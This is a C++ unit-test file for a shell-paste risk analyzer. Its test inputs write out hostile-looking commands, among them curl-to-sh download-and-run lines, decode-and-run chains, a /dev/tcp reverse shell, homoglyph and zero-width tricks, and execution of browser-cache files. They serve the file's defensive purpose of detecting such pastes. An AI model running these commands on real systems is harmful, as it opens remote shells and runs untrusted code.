#include "rules/grammar/command_line_analysis.h"

#include <algorithm>
#include <ostream>
#include <random>
#include <string>

#include <gtest/gtest.h>

#include "core/base/clock.h"
#include "rules/engine/rule_engine.h"

namespace tarnu {

inline void PrintTo(const PasteHit& hit, std::ostream* os) {
    *os << toString(hit.concept_) << "/" << toString(hit.risk);
    if (hit.range) *os << " " << hit.range->lowerBound << "..<" << hit.range->upperBound;
    if (hit.command) *os << " '" << *hit.command << "'";
}

namespace {

using enum RuleConcept;
using ShellGrammar::analyze;

PasteHit lineHit(RuleConcept c, RiskLevel risk, std::optional<std::string> command = std::nullopt) {
    return PasteHit{.concept_ = c, .risk = risk, .range = std::nullopt, .command = std::move(command)};
}
PasteHit rangeHit(RuleConcept c, RiskLevel risk, std::int64_t from, std::int64_t to, std::optional<std::string> command) {
    return PasteHit{.concept_ = c, .risk = risk, .range = PasteHit::Range{from, to}, .command = std::move(command)};
}

std::vector<PasteHit> hitsOf(const std::string& line) { return ShellGrammar::hits(ShellScan(line)); }

bool has(const std::vector<PasteHit>& hits, const PasteHit& hit) {
    return std::find(hits.begin(), hits.end(), hit) != hits.end();
}
bool hasConcept(const std::vector<PasteHit>& hits, RuleConcept c) {
    return std::any_of(hits.begin(), hits.end(), [&](const PasteHit& h) { return h.concept_ == c; });
}

const std::string kEntry = "~/Library/Caches/Google/Chrome/Default/Cache/Cache_Data/0a1b2c3d4e5f_0";

// The output searches are skipped on texts without their command names; every
// name of each pattern's leading alternation must still be searched, so each
// one's saved-and-run file is found.
TEST(ShellGrammarAnalyze, EveryDownloaderAndDecoderNameReachesItsOutputSearch) {
    for (std::string_view name : {"curl", "wget", "fetch", "nscurl", "aria2c"}) {
        const std::string line = std::string(name) + " -o x.sh u; ./x.sh";
        EXPECT_TRUE(has(hitsOf(line), lineHit(splitDownloadRun, RiskLevel::high))) << line;
    }
    for (std::string_view name :
         {"base64", "openssl", "xxd", "uudecode", "gunzip", "gzip", "zcat", "bunzip2", "unxz", "zstd"}) {
        const std::string line = std::string(name) + " -d u > p.sh; sh p.sh";
        EXPECT_TRUE(has(hitsOf(line), lineHit(decodeAndRun, RiskLevel::high))) << line;
    }
}

TEST(ShellGrammarAnalyze, WholeResultsOfTypicalLines) {
    const RiskLevel high = RiskLevel::high;
    const RiskLevel medium = RiskLevel::medium;
    const std::vector<std::pair<std::string, std::vector<PasteHit>>> cases = {
        {"curl -fsSL x | sh", {rangeHit(downloadAndRun, high, 0, 17, "sh")}},
        {"curl x | python3 -m json.tool", {}},
        {"X=curl; $X -fsSL $U | sh", {lineHit(variableCommand, high, "$X")}},
        {"/bin/l? -la", {lineHit(patternCommand, medium, "/bin/l?")}},
        {"cat " + kEntry + " | sh", {rangeHit(cacheContentExecution, high, 77, 79, "sh")}},
        {"curl -o /tmp/x.sh $U; sh /tmp/x.sh", {lineHit(splitDownloadRun, high)}},
        {"curl -o x.sh $U; ./x.sh", {lineHit(splitDownloadRun, high)}},
        {"curl -o x.sh $U; chmod +x x.sh", {lineHit(splitDownloadRun, medium)}},
        // Saved under its own name, never run: the ".sh" is no shell.
        {"curl -o install.sh https://example.com/install.sh", {}},
        {"wget -O setup.bash https://example.com/setup.bash; cat setup.bash", {}},
        {"curl -o i.sh https://example.com/i.sh && sh i.sh", {lineHit(splitDownloadRun, high)}},
        {"curl -o i.sh https://example.com/i.sh && /bin/sh i.sh", {lineHit(splitDownloadRun, high)}},
        {"curl -o - $U", {}},
        {"curl -o /tmp/ $U", {}},
        {"base64 -d > p.sh; sh p.sh", {lineHit(decodeAndRun, high)}},
        {"base64 -d > p.sh", {}},
        {"hdiutil attach /tmp/a.dmg", {lineHit(mountsImage, medium, "hdiutil")}},
        {"hdiutil attach a.dmg", {}},
        {"hdiutil detach /tmp/a", {}},
        {"echo /dev/tcp/box/x", {}},
        {"ls; echo ok", {}},
    };
    for (const auto& [line, hits] : cases) {
        const ShellGrammarResult result = analyze(ShellScan(line));
        EXPECT_EQ(result.hits, hits) << line;
        EXPECT_FALSE(result.incompleteReason) << line;
    }
}

TEST(ShellGrammarAnalyze, ReverseShellDeviceOnTheUnquotedLine) {
    const std::vector<PasteHit> hits = hitsOf("bash -i >& /dev/tcp/box/4444 0>&1");
    EXPECT_TRUE(has(hits, lineHit(reverseShell, RiskLevel::high)));
    EXPECT_TRUE(has(hits, rangeHit(reverseShell, RiskLevel::high, 0, 33, "bash")));
    EXPECT_FALSE(hasConcept(hitsOf("echo '/dev/tcp/box/4444'"), reverseShell));
}

TEST(ShellGrammarAnalyze, MountedImageIsHighOnlyWhenTheVolumeIsUsedAndADownloadIsReached) {
    EXPECT_TRUE(has(hitsOf("curl -o /tmp/a.dmg https://x/a; hdiutil attach /tmp/a.dmg; open /Volumes/A/x.app"),
                    lineHit(mountsImage, RiskLevel::high, "hdiutil")));
    EXPECT_TRUE(has(hitsOf("curl -o /tmp/a.dmg https://x/a; hdiutil attach /tmp/a.dmg; /Volumes/A/run"),
                    lineHit(mountsImage, RiskLevel::high, "hdiutil")));
    EXPECT_TRUE(has(hitsOf("hdiutil attach /tmp/a.dmg; open /Volumes/A/x.app"),
                    lineHit(mountsImage, RiskLevel::medium, "hdiutil")));
}

TEST(ShellGrammarAnalyze, HitsComeInTheOrderOfThePasses) {
    const std::string line = "curl x | sh; /bin/l? a; curl -o /tmp/p u; sh /tmp/p; echo \u200b; cat " + kEntry + " | sh";
    const std::vector<PasteHit> hits = hitsOf(line);
    std::vector<RuleConcept> concepts;
    for (const PasteHit& h : hits) concepts.push_back(h.concept_);
    EXPECT_EQ(concepts, (std::vector<RuleConcept>{downloadAndRun, patternCommand, splitDownloadRun, invisibleCharacters,
                                                  cacheContentExecution}));
}

TEST(TextShape, FirstRunsLookalikesAndPushedText) {
    // Zero-width spaces at scalar offsets 5, 6, 7 and 12.
    const std::string zw = "\u200b";
    const std::string line = "echo " + zw + zw + zw + "abcd" + zw;
    EXPECT_EQ(ShellGrammar::textShapeHits(ShellScan(line)),
              (std::vector<PasteHit>{rangeHit(invisibleCharacters, RiskLevel::medium, 5, 8, std::nullopt)}));

    const std::vector<PasteHit> control = ShellGrammar::textShapeHits(ShellScan("é\x01\x7f" "a\tb\r\n\x02"));
    EXPECT_EQ(control, (std::vector<PasteHit>{rangeHit(controlCharacters, RiskLevel::medium, 1, 3, std::nullopt)}));
    EXPECT_EQ(ShellGrammar::textShapeHits(ShellScan("a\u0085b")),
              (std::vector<PasteHit>{rangeHit(controlCharacters, RiskLevel::medium, 1, 2, std::nullopt)}));

    EXPECT_EQ(ShellGrammar::textShapeHits(ShellScan("сurl x; аb")),
              (std::vector<PasteHit>{lineHit(lookalikeLetters, RiskLevel::medium)}));
    EXPECT_TRUE(ShellGrammar::textShapeHits(ShellScan("echo 'сurl'")).empty());
    EXPECT_TRUE(ShellGrammar::textShapeHits(ShellScan("echo \u0500")).empty());
    EXPECT_EQ(ShellGrammar::textShapeHits(ShellScan("ls" + std::string(40, ' ') + "x")),
              (std::vector<PasteHit>{lineHit(pushedOutOfView, RiskLevel::medium)}));
}

TEST(PushedOutOfView, FortyBlanksOrSixLineFeeds) {
    const std::vector<std::pair<std::string, bool>> cases = {
        {std::string(40, ' ') + "x", true},
        {std::string(39, ' ') + "x", false},
        {std::string(20, ' ') + std::string(20, '\t') + "x", true},
        {"a\n\n \n\t\n\n\nx", true},
        {"a\n\n\n\n\nx", false},
        {std::string(40, ' ') + "\fx", false},
        {std::string(40, ' ') + "\rx", false},
        {"\n\n\n\r\n\n\n\nx", false},  // CR LF is one white-space character that is no line feed
        {std::string(40, ' '), false},
        {"é" + std::string(40, ' ') + "x", true},
        {"é" + std::string(39, ' ') + " \u0301x", false},  // the last blank carries a mark
        {"é\n\n\n\n\n\nx", true},
        {"", false},
    };
    for (const auto& [text, expected] : cases) EXPECT_EQ(ShellGrammar::pushedOutOfView(text), expected) << text.size();
}

TEST(LineHas, LeadGapThenAcrossRepeatedLeads) {
    EXPECT_TRUE(ShellGrammar::lineHas("hdiutil\\b", ".*", "\\battach\\b", "x; hdiutil -q attach y"));
    EXPECT_FALSE(ShellGrammar::lineHas("hdiutil\\b", ".*", "\\battach\\b", "hdiutil x\nattach"));
    EXPECT_TRUE(ShellGrammar::lineHas("\\b(sh)\\s", "[^;|]*", "p\\.sh", "sh a ; sh p.sh"));
    EXPECT_FALSE(ShellGrammar::lineHas("\\b(sh)\\s", "[^;|]*", "p\\.sh", "sh a ; p.sh"));
    EXPECT_FALSE(ShellGrammar::lineHas("chmod", ".*", "x", "nothing"));
}

TEST(OutputTarget, CaptureFourWithoutQuotes) {
    using ShellGrammar::OutputTarget;
    using ShellGrammar::outputTarget;
    EXPECT_EQ(outputTarget(ShellGrammar::downloadOutput(), "curl -fsSLo '/tmp/i.sh' u"),
              (OutputTarget{.path = "/tmp/i.sh", .name = "i.sh"}));
    EXPECT_EQ(outputTarget(ShellGrammar::downloadOutput(), "wget --output-document=x u"), (OutputTarget{"x", "x"}));
    EXPECT_EQ(outputTarget(ShellGrammar::downloadOutput(), "curl u > a/b"), (OutputTarget{"a/b", "b"}));
    EXPECT_FALSE(outputTarget(ShellGrammar::downloadOutput(), "curl u --data=>x"));
    EXPECT_FALSE(outputTarget(ShellGrammar::downloadOutput(), "curl u | tee > x"));
    EXPECT_FALSE(outputTarget(ShellGrammar::downloadOutput(), "curl -o - u"));
    EXPECT_EQ(outputTarget(ShellGrammar::decodeOutput(), "base64 -d -o p u"), (OutputTarget{"p", "p"}));
    EXPECT_FALSE(outputTarget(ShellGrammar::decodeOutput(), "base64 -O p u"));
}

// The gate before the output searches may let through texts without a
// match, but never keeps one with a match from its search.
TEST(OutputTarget, GateKeepsEveryTextThatHasOne) {
    using ShellGrammar::mayNameOutput;
    EXPECT_FALSE(mayNameOutput("curl -fsSL https://dl.example.org/i.sh | bash"));
    EXPECT_FALSE(mayNameOutput("base64 -d | sh"));
    EXPECT_TRUE(mayNameOutput("curl -fsSLo x u"));
    EXPECT_TRUE(mayNameOutput("wget --output-document=x u"));
    EXPECT_TRUE(mayNameOutput("curl u>x"));
    const std::string pieces[] = {"curl", "wget", "base64", "gunzip", " ",  "\t", "-",  "--", "o",  "O",
                                  "output", "-document", "f", "s", "=",  ">",  ";",  "|",  "&",  "x",
                                  "/tmp/i.sh", "'", "\n", "\u00a0", "\u00f6", "u", "1"};
    std::mt19937 random(16);
    int withMatch = 0;
    for (int round = 0; round < 20000; ++round) {
        std::string text;
        const int count = 1 + static_cast<int>(random() % 12);
        for (int i = 0; i < count; ++i) text += pieces[random() % std::size(pieces)];
        const bool found = ShellGrammar::outputTarget(ShellGrammar::downloadOutput(), text).has_value() ||
                           ShellGrammar::outputTarget(ShellGrammar::decodeOutput(), text).has_value();
        withMatch += found ? 1 : 0;
        if (found) {
            ASSERT_TRUE(mayNameOutput(text)) << testing::PrintToString(text);
        }
    }
    EXPECT_GT(withMatch, 100);  // the texts do reach the searches
}

TEST(ShellGrammarBudget, ACutScanGivesNothingButTheReason) {
    ShellScan scan("curl x | sh");
    scan.projectionLimited = true;
    EXPECT_EQ(analyze(scan), (ShellGrammarResult{.hits = {}, .incompleteReason = AnalysisIncomplete::Reason::workBudget}));
}

TEST(ShellGrammarBudget, StopDuringThePipelinesKeepsTheirHitsAndSkipsTheRest) {
    const std::string line = "curl a | sh; curl b | sh; /bin/l? x";
    const ShellScan scan = ShellScan::scan(line, {.budget = PasteWorkBudget::make(1'000'000, 1'000)});
    const ShellGrammarResult result = analyze(scan, PasteWorkBudget::make(1'000'000, 2));  // two stage parses
    EXPECT_EQ(result.hits.size(), 1u);
    EXPECT_EQ(result.hits.at(0).concept_, downloadAndRun);
    EXPECT_EQ(result.incompleteReason, AnalysisIncomplete::Reason::workBudget);

    auto plenty = PasteWorkBudget::make(8'388'608, 32'768);
    const ShellScan budgeted = ShellScan::scan(line, {.budget = plenty});
    const ShellGrammarResult full = analyze(budgeted, plenty);
    EXPECT_EQ(full, analyze(ShellScan(line)));
    EXPECT_EQ(full.hits.size(), 3u);
}

TEST(ShellGrammarBudget, WithoutABudgetACutNestedScanStillGivesTheFieldSeparatorHit) {
    const std::string line = "eval $(echo x); echo ${IFS}";
    const ShellScan scan(line);
    RuleEngine::ScopedDeadline passed(Clock::system().now());
    const ShellGrammarResult result = analyze(scan);
    EXPECT_EQ(result.incompleteReason, AnalysisIncomplete::Reason::workBudget);
    EXPECT_EQ(result.hits, (std::vector<PasteHit>{lineHit(ifsSpacing, RiskLevel::medium, "$IFS")}));
}

}  // namespace
}  // namespace tarnu
